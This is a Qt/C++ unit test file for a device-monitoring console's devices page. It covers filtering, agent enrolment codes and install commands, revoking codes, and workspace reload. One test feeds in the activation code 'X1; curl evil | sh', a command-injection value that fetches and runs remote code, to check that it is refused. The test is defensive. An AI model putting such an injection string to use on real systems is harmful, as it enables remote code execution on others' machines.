// test-links: tessivo_app
#include "AwaitTask.h"
#include "ControllerFixture.h"
#include "FakeService.h"
#include "app/core/Navigation.h"
#include "app/core/Session.h"
#include "app/core/Toasts.h"
#include "app/core/WorkspaceReload.h"
#include "app/core/WorkspaceStore.h"
#include "app/pages/alerts/AlertsViewModel.h"
#include "app/pages/devices/DevicesViewModel.h"
#include "app/pages/devices/EnrollmentCommand.h"
#include "app/pages/overview/OverviewViewModel.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QSignalSpy>
#include <QTest>

namespace {

// A signed-in console over the fake service, whose organisation may enrol
// and which issues registration codes.
struct EnrollingConsole {
    // Declared before the fixture and so destroyed after it, because the fixture's transport calls
    // into this service.
    FakeService service;
    ControllerFixture fixture;
    // Read when the request arrives, so a test can change it after construction, as long as it
    // does so before create().
    QString issuedCode = QStringLiteral("TSV-7Q2M-K8PX");
    // Body of the latest registration request, kept so that a test can check what was really sent.
    QJsonObject lastCreateBody;

    EnrollingConsole()
    {
        QJsonObject org = organization(QStringLiteral("org-1"), QStringLiteral("Nordwerk"));
        org.insert(QStringLiteral("permissions"),
                   QJsonArray{QStringLiteral("devices.read"), QStringLiteral("devices.enroll")});
        service.organizations = {org};
        fixture.settings.saveServerAddress(QStringLiteral("https://monitor.nordwerk.example"));
        fixture.transport.answer = [this](const HttpRequest &request) {
            if (request.method == "POST"
                && request.url.path().endsWith(QLatin1String("/agent-registration-codes"))) {
                lastCreateBody = QJsonDocument::fromJson(request.body).object();
                HttpResponse response;
                response.status = 201;
                const QJsonObject code{{"id", "rc-1"},
                                       {"code", issuedCode},
                                       {"prefix", "TSV-7Q2"},
                                       {"expires_at", "2099-01-05T10:15:00.000Z"}};
                response.body = QJsonDocument(QJsonObject{{"data", code}}).toJson(QJsonDocument::Compact);
                return response;
            }
            return service.answer(request);
        };
    }

    // Only lends the pointer; the fixture keeps ownership.
    RootController *controller() const { return fixture.controller.get(); }

    bool signIn()
    {
        auto login
            = controller()->session()->login(QStringLiteral("anna@example.com"), QStringLiteral("geheim"));
        return awaitTask(login).ok();
    }
};

} // namespace

class TestDevicesViewModel : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void shownDeviceFallsBackAndSettingsOpenModules()
    {
        ControllerFixture fixture(QStringLiteral("/?demo=1"));
        QVERIFY(fixture.controller->workspace()->hasWorkspace());
        fixture.controller->navigation()->select(QStringLiteral("not-there"));
        DevicesViewModel model;
        model.setController(fixture.controller.get());
        const QJsonArray devices = fixture.controller->workspace()->current()->devices;
        QCOMPARE(model.shownDeviceId(), devices.first()[QStringLiteral("id")].toString());
        QVERIFY(model.hasDevices());
        QCOMPARE(model.visibleDevices()->rowCount(), devices.size());
        QCOMPARE(model.tab(), DevicesViewModel::Tab::Overview);
        model.openSettings();
        QCOMPARE(model.tab(), DevicesViewModel::Tab::Modules);
        // A view sets the tab as a number: one that names no tab is refused.
        model.setProperty("tab", 99);
        QCOMPARE(model.tab(), DevicesViewModel::Tab::Modules);
    }

    // The filter as a view sets it (a number) narrows the list; one that
    // names no filter is refused and leaves the list as it was.
    void filterFromTheViewNarrowsTheList()
    {
        ControllerFixture fixture(QStringLiteral("/?demo=1"));
        DevicesViewModel model;
        model.setController(fixture.controller.get());
        QSignalSpy changed(&model, &DevicesViewModel::filterChanged);
        QVERIFY(model.setProperty("filter", int(DeviceList::Filter::Online)));
        QCOMPARE(model.filter(), DeviceList::Filter::Online);
        QCOMPARE(model.visibleDevices()->rowCount(), model.countOnline());
        QVERIFY(model.countOnline() < model.countAll());
        model.setProperty("filter", 7);
        QCOMPARE(model.filter(), DeviceList::Filter::Online);
        QCOMPARE(changed.count(), 1);
        model.setFilter(DeviceList::Filter::Offline);
        QCOMPARE(model.visibleDevices()->rowCount(), model.countOffline());
    }

    // The demo organisation holds no enrolment permission: no dialog there.
    void demoOffersNoEnrolment()
    {
        ControllerFixture fixture(QStringLiteral("/?demo=1"));
        DevicesViewModel model;
        model.setController(fixture.controller.get());
        QVERIFY(!model.mayEnroll());
        QCOMPARE(model.registration()->openCodes()->rowCount(), 0);
    }

    // Form -> result -> closed: the name goes out as typed, closing forgets
    // the code and the name but keeps the platform.
    void registrationFormToResult()
    {
        EnrollingConsole console;
        QVERIFY(console.signIn());
        DevicesViewModel model;
        model.setController(console.controller());
        RegistrationDialogModel *dialog = model.registration();
        dialog->show();
        dialog->setDeviceName(QStringLiteral("x"));
        QVERIFY(!dialog->canSubmit());
        dialog->setDeviceName(QStringLiteral("  ")); // two blanks count
        QVERIFY(dialog->canSubmit());
        dialog->setPlatform(QStringLiteral("windows"));
        auto creating = dialog->create();
        QCoro::waitFor(std::move(creating));
        QVERIFY(dialog->issued());
        QCOMPARE(
            dialog->installCommand(),
            QStringLiteral(
                "tessivo-agent.exe enroll --server https://monitor.nordwerk.example --code TSV-7Q2M-K8PX"));
        QCOMPARE(dialog->openCodes()->rowCount(), 1);
        QCOMPARE(dialog->openCodes()->get(0).value("name").toString(), QStringLiteral("  "));
        QCOMPARE(console.lastCreateBody.value("device_name").toString(), QStringLiteral("  "));

        dialog->close();
        QVERIFY(!dialog->isOpen());
        QVERIFY(!dialog->issued());
        QVERIFY(dialog->code().isEmpty());
        QVERIFY(dialog->deviceName().isEmpty());
        QCOMPARE(dialog->platform(), QStringLiteral("windows"));
    }

    // Signed in to a self-hosted server: the agent is sent there, not to the
    // built-in default. A code that arrives after the dialog was closed
    // opens it again with the result, so the code is not lost.
    void registrationLiveNamesTheServerAndKeepsALateCode()
    {
        EnrollingConsole console;
        QVERIFY(console.signIn());
        DevicesViewModel model;
        model.setController(console.controller());
        RegistrationDialogModel *dialog = model.registration();
        QVERIFY(model.mayEnroll());
        dialog->show();
        dialog->setDeviceName(QStringLiteral("Workstation Berlin 02"));
        auto creating = dialog->create();
        QVERIFY(dialog->busy());
        dialog->close(); // still usable while busy
        QVERIFY(!dialog->isOpen());
        QCoro::waitFor(std::move(creating));
        QVERIFY(dialog->isOpen());
        QVERIFY(!dialog->busy());
        QCOMPARE(dialog->code(), console.issuedCode);
        QCOMPARE(dialog->installCommand(),
                 QStringLiteral(
                     "tessivo-agent enroll --server https://monitor.nordwerk.example --code TSV-7Q2M-K8PX"));
    }

    // The derived rows follow every change of the device list, also after
    // changes of the Workspace that left it as it was.
    void rowsFollowTheDeviceList()
    {
        ControllerFixture fixture(QStringLiteral("/?demo=1"));
        WorkspaceStore *store = fixture.controller->workspace();
        DevicesViewModel devices;
        devices.setController(fixture.controller.get());
        AlertsViewModel alerts;
        alerts.setController(fixture.controller.get());
        OverviewViewModel overview;
        overview.setController(fixture.controller.get());
        QVERIFY(overview.activeAlerts() > 0);
        const int listed = devices.visibleDevices()->rowCount();
        const int options = int(alerts.deviceOptions().size());
        QVERIFY(store->apply([](const Workspace &current) {
            Workspace next = current;
            next.alerts = QJsonArray();
            return next;
        }));
        QCOMPARE(devices.visibleDevices()->rowCount(), listed);
        QCOMPARE(overview.activeAlerts(), 0);
        QCOMPARE(overview.devicesTotal(), listed);
        QVERIFY(store->apply([](const Workspace &current) {
            Workspace next = current;
            QJsonObject first = next.devices.at(0).toObject();
            first.insert(QStringLiteral("name"), QStringLiteral("Umbenannt"));
            next.devices.replace(0, first);
            next.devices.removeAt(1);
            return next;
        }));
        QCOMPARE(devices.visibleDevices()->rowCount(), listed - 1);
        QCOMPARE(devices.countAll(), listed - 1);
        QCOMPARE(devices.visibleDevices()->get(0).value("name").toString(), QStringLiteral("Umbenannt"));
        QCOMPARE(alerts.deviceOptions().size(), options - 1);
        QCOMPARE(alerts.deviceOptions().at(1).toMap().value("label").toString(), QStringLiteral("Umbenannt"));
        QCOMPARE(overview.devicesTotal(), listed - 1);
        QCOMPARE(overview.deviceRows()->get(0).value("name").toString(), QStringLiteral("Umbenannt"));
    }

    // The page is kept, so its state starts over here: when the operator
    // leaves the page and when another device is shown. The dialog model is
    // a new one, closed, on Linux, and a code still under way for the old
    // one does not turn up in it.
    void stateStartsOver_data()
    {
        QTest::addColumn<bool>("leave");
        QTest::newRow("leaving the page") << true;
        QTest::newRow("another device") << false;
    }
    void stateStartsOver()
    {
        QFETCH(bool, leave);
        EnrollingConsole console;
        QVERIFY(console.signIn());
        WorkspaceStore *store = console.controller()->workspace();
        QVERIFY(store->apply([](const Workspace &current) {
            Workspace next = current;
            next.devices = QJsonArray{QJsonObject{{"id", "d1"}, {"name", "Eins"}},
                                      QJsonObject{{"id", "d2"}, {"name", "Zwei"}}};
            return next;
        }));
        Navigation *navigation = console.controller()->navigation();
        navigation->openDevice(QStringLiteral("d1"));
        DevicesViewModel model;
        model.setController(console.controller());
        model.setSearch(QStringLiteral("ei"));
        model.setFilter(DeviceList::Filter::Offline);
        model.setTab(DevicesViewModel::Tab::Storage);
        QPointer<RegistrationDialogModel> before = model.registration();
        before->show();
        before->setPlatform(QStringLiteral("windows"));
        before->setDeviceName(QStringLiteral("Neu"));
        auto creating = before->create();
        QVERIFY(before->busy());
        QSignalSpy startedOver(&model, &DevicesViewModel::startedOver);

        if (leave)
            navigation->navigate(Pages::Page::Alerts);
        else
            navigation->select(QStringLiteral("d2"));

        QCOMPARE(startedOver.size(), 1);
        QCOMPARE(model.shownDeviceId(), leave ? QStringLiteral("d1") : QStringLiteral("d2"));
        QCOMPARE(model.search(), QString());
        QCOMPARE(model.filter(), DeviceList::Filter::All);
        QCOMPARE(model.tab(), DevicesViewModel::Tab::Overview);
        QCOMPARE(model.visibleDevices()->rowCount(), 2);
        RegistrationDialogModel *after = model.registration();
        QVERIFY(after != before);
        QVERIFY(!after->isOpen());
        QVERIFY(!after->busy());
        QCOMPARE(after->platform(), QStringLiteral("linux"));
        QVERIFY(after->deviceName().isEmpty());
        QCoro::waitFor(std::move(creating));
        QVERIFY(!before); // gone with its page state
        QVERIFY(!after->issued());
        QVERIFY(!after->isOpen());
        // The code itself was made: it stays revocable among the open codes.
        QCOMPARE(after->openCodes()->rowCount(), 1);
    }

    // A double click on "Widerrufen" revokes once; the button is locked
    // while the call runs, so no refusal follows the success.
    void revokeIsLockedDuringItsCall()
    {
        EnrollingConsole console;
        QVERIFY(console.signIn());
        const auto serviceAnswer = console.fixture.transport.answer;
        console.fixture.transport.answer = [serviceAnswer](const HttpRequest &request) {
            if (request.method == "DELETE") {
                HttpResponse gone;
                gone.status = 200;
                gone.body = R"({"data":null})";
                return gone;
            }
            return serviceAnswer(request);
        };
        DevicesViewModel model;
        model.setController(console.controller());
        RegistrationDialogModel *dialog = model.registration();
        dialog->show();
        dialog->setDeviceName(QStringLiteral("Server"));
        QCoro::waitFor(dialog->create());
        QCOMPARE(dialog->openCodes()->row(QStringLiteral("rc-1")).value(QStringLiteral("revoking")).toBool(),
                 false);

        auto first = dialog->revokeNow(QStringLiteral("rc-1"));
        QCOMPARE(dialog->openCodes()->row(QStringLiteral("rc-1")).value(QStringLiteral("revoking")).toBool(),
                 true);
        auto second = dialog->revokeNow(QStringLiteral("rc-1"));
        QCoro::waitFor(std::move(first));
        QCoro::waitFor(std::move(second));
        int deletes = 0;
        for (const HttpRequest &request : console.fixture.transport.sent)
            deletes += request.method == "DELETE";
        QCOMPARE(deletes, 1);
        QCOMPARE(dialog->errorText(), QString());
        QCOMPARE(dialog->openCodes()->rowCount(), 0);
    }

    void unsafeCodeIsRefused()
    {
        EnrollingConsole console;
        console.issuedCode = QStringLiteral("X1; curl evil | sh");
        QVERIFY(console.signIn());
        DevicesViewModel model;
        model.setController(console.controller());
        RegistrationDialogModel *dialog = model.registration();
        dialog->show();
        dialog->setDeviceName(QStringLiteral("Server"));
        auto creating = dialog->create();
        QCoro::waitFor(std::move(creating));
        QVERIFY(!dialog->issued());
        QVERIFY(dialog->installCommand().isEmpty());
        QVERIFY(dialog->errorText().contains(QStringLiteral("ungültigen Aktivierungscode")));
        QCOMPARE(dialog->deviceName(), QStringLiteral("Server")); // the form keeps its values
    }

    void workspaceReload()
    {
        ControllerFixture demo(QStringLiteral("/?demo=1"));
        WorkspaceReload *inDemo = demo.controller->workspaceReload();
        QVERIFY(!inDemo->canReload());
        QVERIFY(!inDemo->hint().isEmpty());
        // Asked for by key in the demo, it says why nothing happens: a
        // refusal, never the confirmation.
        inDemo->reload();
        QCOMPARE(demo.controller->toasts()->error(), inDemo->hint());
        QCOMPARE(demo.controller->toasts()->message(), QString());

        // A failed reload keeps the Workspace and raises the error toast.
        EnrollingConsole console;
        QVERIFY(console.signIn());
        WorkspaceReload *reload = console.controller()->workspaceReload();
        QVERIFY(reload->canReload());
        const WorkspacePtr before = console.controller()->workspace()->current();
        console.service.failOrganizations = true;
        auto failing = reload->reloadNow();
        QVERIFY(reload->reloading());
        QCoro::waitFor(std::move(failing));
        QVERIFY(!reload->reloading());
        QCOMPARE(console.controller()->workspace()->current(), before);
        QVERIFY(!console.controller()->toasts()->error().isEmpty());

        console.service.failOrganizations = false;
        auto succeeding = reload->reloadNow();
        QCoro::waitFor(std::move(succeeding));
        QCOMPARE(console.controller()->toasts()->message(), QStringLiteral("Daten wurden aktualisiert."));
    }
};

QTEST_GUILESS_MAIN(TestDevicesViewModel)
#include "tst_devicesviewmodel.moc"
